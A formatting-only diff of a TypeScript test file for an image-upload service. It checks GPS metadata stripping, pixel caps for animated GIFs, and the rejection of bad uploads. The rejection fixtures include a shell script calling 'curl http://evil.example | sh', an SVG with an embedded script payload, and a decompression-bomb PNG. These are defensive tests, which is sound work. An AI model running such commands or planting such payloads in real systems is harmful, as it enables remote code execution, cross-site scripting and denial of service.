@@ -41,7 +41,12 @@ function pngBomb(): Buffer {
   ihdr.writeUInt32BE(100000, 0)
   ihdr.writeUInt32BE(100000, 4)
   ihdr.set([1, 0, 0, 0, 0], 8) // 1-bit grey
-  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), chunk('IHDR', ihdr), chunk('IDAT', deflateSync(Buffer.alloc(1000))), chunk('IEND', Buffer.alloc(0))])
+  return Buffer.concat([
+    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
+    chunk('IHDR', ihdr),
+    chunk('IDAT', deflateSync(Buffer.alloc(1000))),
+    chunk('IEND', Buffer.alloc(0)),
+  ])
 }
 
 describe('taken', () => {
@@ -61,7 +66,10 @@ describe('taken', () => {
   })
 
   it('drops the metadata (the GPS position of a phone photo) and scales a huge one down', async () => {
-    const photo = await tile(3000, 1000).withExif({ IFD0: { Make: 'PhoneMaker' }, IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '22/1 32/1 0/1' } }).jpeg().toBuffer()
+    const photo = await tile(3000, 1000)
+      .withExif({ IFD0: { Make: 'PhoneMaker' }, IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '22/1 32/1 0/1' } })
+      .jpeg()
+      .toBuffer()
     expect((await sharp(photo).metadata()).exif).toBeDefined()
     const r = await t.upload(photo, 'IMG_0001.jpg', 'image/jpeg', token)
     expect(r.body.code, r.body.message).toBe(200)
@@ -77,8 +85,16 @@ describe('taken', () => {
 
 describe('animated pictures', () => {
   const animated = async () => {
-    const frames = await Promise.all(['#f00', '#00f', '#0f0'].map((c) => sharp({ create: { width: 100, height: 80, channels: 3, background: c } }).png().toBuffer()))
-    return sharp(frames, { join: { animated: true } }).gif().toBuffer()
+    const frames = await Promise.all(
+      ['#f00', '#00f', '#0f0'].map((c) =>
+        sharp({ create: { width: 100, height: 80, channels: 3, background: c } })
+          .png()
+          .toBuffer(),
+      ),
+    )
+    return sharp(frames, { join: { animated: true } })
+      .gif()
+      .toBuffer()
   }
 
   it('keep their frames', async () => {
@@ -90,19 +106,47 @@ describe('animated pictures', () => {
 
   it('count every frame toward the pixel cap', async () => {
     // 3 frames of 100 × 80: 24000 pixels
-    await expect(reencode(await animated(), { maxPixels: 24000, maxDecodedBytes: 1e9, maxSide: 2048 })).resolves.toMatchObject({ width: 100, height: 80 })
-    await expect(reencode(await animated(), { maxPixels: 23999, maxDecodedBytes: 1e9, maxSide: 2048 })).rejects.toThrow('图片尺寸过大，请选择较小的图片')
+    await expect(reencode(await animated(), { maxPixels: 24000, maxDecodedBytes: 1e9, maxSide: 2048 })).resolves.toMatchObject({
+      width: 100,
+      height: 80,
+    })
+    await expect(reencode(await animated(), { maxPixels: 23999, maxDecodedBytes: 1e9, maxSide: 2048 })).rejects.toThrow(
+      '图片尺寸过大，请选择较小的图片',
+    )
   })
 })
 
 describe('refused', () => {
   it.each([
-    ['a script renamed .png', async () => Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n'), 'image/png', '只能上传JPEG、PNG、WebP或GIF图片'],
-    ['an SVG (a picture that can carry script)', async () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>'), 'image/png', '只能上传JPEG、PNG、WebP或GIF图片'],
+    [
+      'a script renamed .png',
+      async () => Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n'),
+      'image/png',
+      '只能上传JPEG、PNG、WebP或GIF图片',
+    ],
+    [
+      'an SVG (a picture that can carry script)',
+      async () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(1)</script></svg>'),
+      'image/png',
+      '只能上传JPEG、PNG、WebP或GIF图片',
+    ],
     ['a TIFF', () => tile().tiff().toBuffer(), 'image/png', '只能上传JPEG、PNG、WebP或GIF图片'],
     ['a picture bomb of huge pixel dimensions', async () => pngBomb(), 'image/png', '图片尺寸过大，请选择较小的图片'],
-    ['a picture over the size limit', () => sharp({ create: { width: 600, height: 600, channels: 3, background: '#000', noise: { type: 'gaussian', mean: 128, sigma: 60 } } }).jpeg({ quality: 100 }).toBuffer(), 'image/jpeg', '图片不能超过200KB'],
-    ['a PNG cut short', async () => (await tile(200, 200).png({ compressionLevel: 0 }).toBuffer()).subarray(0, 3000), 'image/png', '图片已损坏，请重新选择'],
+    [
+      'a picture over the size limit',
+      () =>
+        sharp({ create: { width: 600, height: 600, channels: 3, background: '#000', noise: { type: 'gaussian', mean: 128, sigma: 60 } } })
+          .jpeg({ quality: 100 })
+          .toBuffer(),
+      'image/jpeg',
+      '图片不能超过200KB',
+    ],
+    [
+      'a PNG cut short',
+      async () => (await tile(200, 200).png({ compressionLevel: 0 }).toBuffer()).subarray(0, 3000),
+      'image/png',
+      '图片已损坏，请重新选择',
+    ],
     ['an empty file', async () => Buffer.alloc(0), 'image/png', '请选择要上传的图片'],
   ])('%s', async (_, make, type, message) => {
     const before = readdirSync(t.app.services.uploadDir).length
@@ -137,8 +181,11 @@ describe('decoding room', () => {
   let m: TestApp
   let mToken: string
   /** 16-bit RGBA, interlaced: small on disk, 8 bytes a pixel decoded */
-  const deep = (side: number) => sharp({ create: { width: side, height: side, channels: 4, background: { r: 40, g: 90, b: 200, alpha: 0.5 } } })
-    .toColourspace('rgb16').png({ progressive: true, compressionLevel: 9 }).toBuffer()
+  const deep = (side: number) =>
+    sharp({ create: { width: side, height: side, channels: 4, background: { r: 40, g: 90, b: 200, alpha: 0.5 } } })
+      .toColourspace('rgb16')
+      .png({ progressive: true, compressionLevel: 9 })
+      .toBuffer()
   beforeAll(async () => {
     m = await makeApp()
     mToken = await m.login()
